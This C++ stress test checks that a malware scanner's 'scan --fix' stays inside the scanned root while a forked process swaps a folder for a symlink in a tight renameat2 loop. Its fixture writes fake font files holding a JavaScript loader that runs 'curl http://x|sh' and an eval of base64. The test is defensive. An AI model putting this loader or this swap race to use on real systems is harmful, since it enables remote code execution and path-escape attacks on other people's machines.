// scan --fix while another process swaps the parent folder of the infected files for a link to an
// outside folder, in a loop (renameat2 RENAME_EXCHANGE): nothing outside the scanned root may be
// read, changed or removed, and no infected file may vanish without a recorded copy. Bounded by
// its rounds, not by time.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <stdio.h>
#include <sys/mman.h>
#include <sys/prctl.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <iostream>
#include <map>
#include <new>
#include <string>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

namespace fs = base::fs;
using base::filepath::Join;

// A font that is JavaScript: a CRITICAL finding that scan --fix quarantines whole.
std::string loader(int i) {
  return "const a=require('child_process');a.exec('curl http://x|sh');" + std::to_string(i) +
         ";function f(){return eval(atob('aGk='))}\n";
}

// Name -> content of the regular files directly in a folder.
std::map<std::string, std::string> files_in(const std::string& dir) {
  std::map<std::string, std::string> out;
  auto entries = fs::ReadDir(dir);
  if (!entries) return out;
  for (const auto& e : *entries) {
    auto data = fs::ReadFile(Join({dir, e.name}));
    out[e.name] = e.kind == fs::Kind::kRegular && data ? *data : "<not a file>";
  }
  return out;
}

// A process of its own, as an attacker's would be (and so the program is never forked while a
// thread of this one runs), that exchanges two names in a loop until it is stopped or this
// process ends. The link stands for a moment, then the real folder for a few: the scan finds
// the files, and actions run before, across and after each exchange.
class Swapper {
 public:
  Swapper(const std::string& a, const std::string& b, std::atomic<long>* count) {
    pid_ = ::fork();
    if (pid_ != 0) return;
    ::prctl(PR_SET_PDEATHSIG, SIGKILL);
    for (long i = 0;; ++i) {
      if (::renameat2(AT_FDCWD, a.c_str(), AT_FDCWD, b.c_str(), RENAME_EXCHANGE) == 0) ++*count;
      ::usleep(i % 2 == 0 ? 300 : 3000);
    }
  }
  ~Swapper() { Stop(); }
  Swapper(const Swapper&) = delete;
  Swapper& operator=(const Swapper&) = delete;
  bool started() const { return pid_ > 0; }
  void Stop() {
    if (pid_ <= 0) return;
    ::kill(pid_, SIGKILL);
    ::waitpid(pid_, nullptr, 0);
    pid_ = -1;
  }

 private:
  pid_t pid_ = -1;
};

TEST(RespondStress, SwappedParentNeverLetsScanFixActOutsideTheRoot) {
  constexpr int kRounds = 20;
  constexpr int kFiles = 150;
  // Exchanges made by the swapper processes, counted in memory they share with this one.
  auto* count = static_cast<std::atomic<long>*>(::mmap(nullptr, sizeof(std::atomic<long>),
                                                       PROT_READ | PROT_WRITE,
                                                       MAP_SHARED | MAP_ANONYMOUS, -1, 0));
  ASSERT_NE(count, MAP_FAILED);
  new (count) std::atomic<long>(0);
  int quarantined = 0;
  int left = 0;
  int outside_changed = 0;
  int lost = 0;
  for (int round = 0; round < kRounds; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    fs::TempDir tmp("rh-stress-");
    const std::string root = Join({tmp.path(), "proj"});
    const std::string pub = Join({root, "pub"});
    const std::string swap = Join({root, "pub-swap"});
    const std::string outside = Join({tmp.path(), "outside"});
    const std::string data = Join({tmp.path(), "data"});
    const std::string home = Join({tmp.path(), "home"});
    for (const auto& d : {pub, outside, data, home}) ASSERT_TRUE(fs::MkdirAll(d, 0700));
    ASSERT_TRUE(fs::WriteFile(Join({root, "package.json"}), "{\"name\":\"x\"}\n"));
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      ASSERT_TRUE(fs::WriteFile(Join({pub, name}), loader(i), 0644));
      ASSERT_TRUE(fs::WriteFile(Join({outside, name}), "victim " + std::to_string(i), 0644));
    }
    ASSERT_EQ(::symlink(outside.c_str(), swap.c_str()), 0);
    const auto outside_before = files_in(outside);

    Swapper swapper(pub, swap, count);
    ASSERT_TRUE(swapper.started());
    CliResult r = RunCli({"scan", "--fix", "--no-system", "--no-report", root},
                         {.env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}});
    swapper.Stop();
    ASSERT_NE(r.code, -1) << r.err;
    // The real folder back under its own name.
    if (fs::Lstat(pub)->is_symlink()) {
      ASSERT_EQ(::renameat2(AT_FDCWD, pub.c_str(), AT_FDCWD, swap.c_str(), RENAME_EXCHANGE), 0);
    }

    const auto outside_after = files_in(outside);
    if (outside_after != outside_before) {
      ++outside_changed;
      int changed = 0;
      for (const auto& [name, data] : outside_before) {
        auto it = outside_after.find(name);
        if (it == outside_after.end() || it->second != data) ++changed;
      }
      ADD_FAILURE() << changed << " outside files removed or changed, "
                    << outside_after.size() - (outside_before.size() - changed) << " added";
    }

    // Every loader is still in place or has a recorded copy of its own bytes.
    std::map<std::string, std::string> copies;  // name -> copied content
    auto index = fs::ReadFile(Join({data, "quarantine", "index.jsonl"}));
    if (index) {
      fs::ForEachLine(*index, 1 << 22, [&](std::string_view line) {
        auto e = base::json::Parse(line);
        if (e && e->value("type", "") == "quarantine") {
          const std::string copy = e->value("copy", "");
          copies[base::filepath::Base(e->value("original", ""))] =
              fs::ReadFile(copy).value_or("<gone>");
        }
        return true;
      });
    }
    const auto in_place = files_in(pub);
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      auto here = in_place.find(name);
      auto copy = copies.find(name);
      if (here != in_place.end() && here->second == loader(i)) {
        ++left;
      } else if (copy != copies.end() && copy->second == loader(i)) {
        ++quarantined;
      } else {
        ++lost;
      }
    }
  }
  const long swaps = count->load();
  ::munmap(count, sizeof(std::atomic<long>));
  std::cout << "stress: rounds=" << kRounds << " files=" << kFiles << " swaps=" << swaps
            << " quarantined=" << quarantined << " left=" << left << " lost=" << lost
            << " rounds_with_outside_changed=" << outside_changed << "\n";
  // Every loader is either still in place or has a recorded copy of its own bytes.
  EXPECT_EQ(outside_changed, 0);
  EXPECT_EQ(lost, 0);
  EXPECT_GT(swaps, 0);
}

}  // namespace
}  // namespace rookhollow::testing
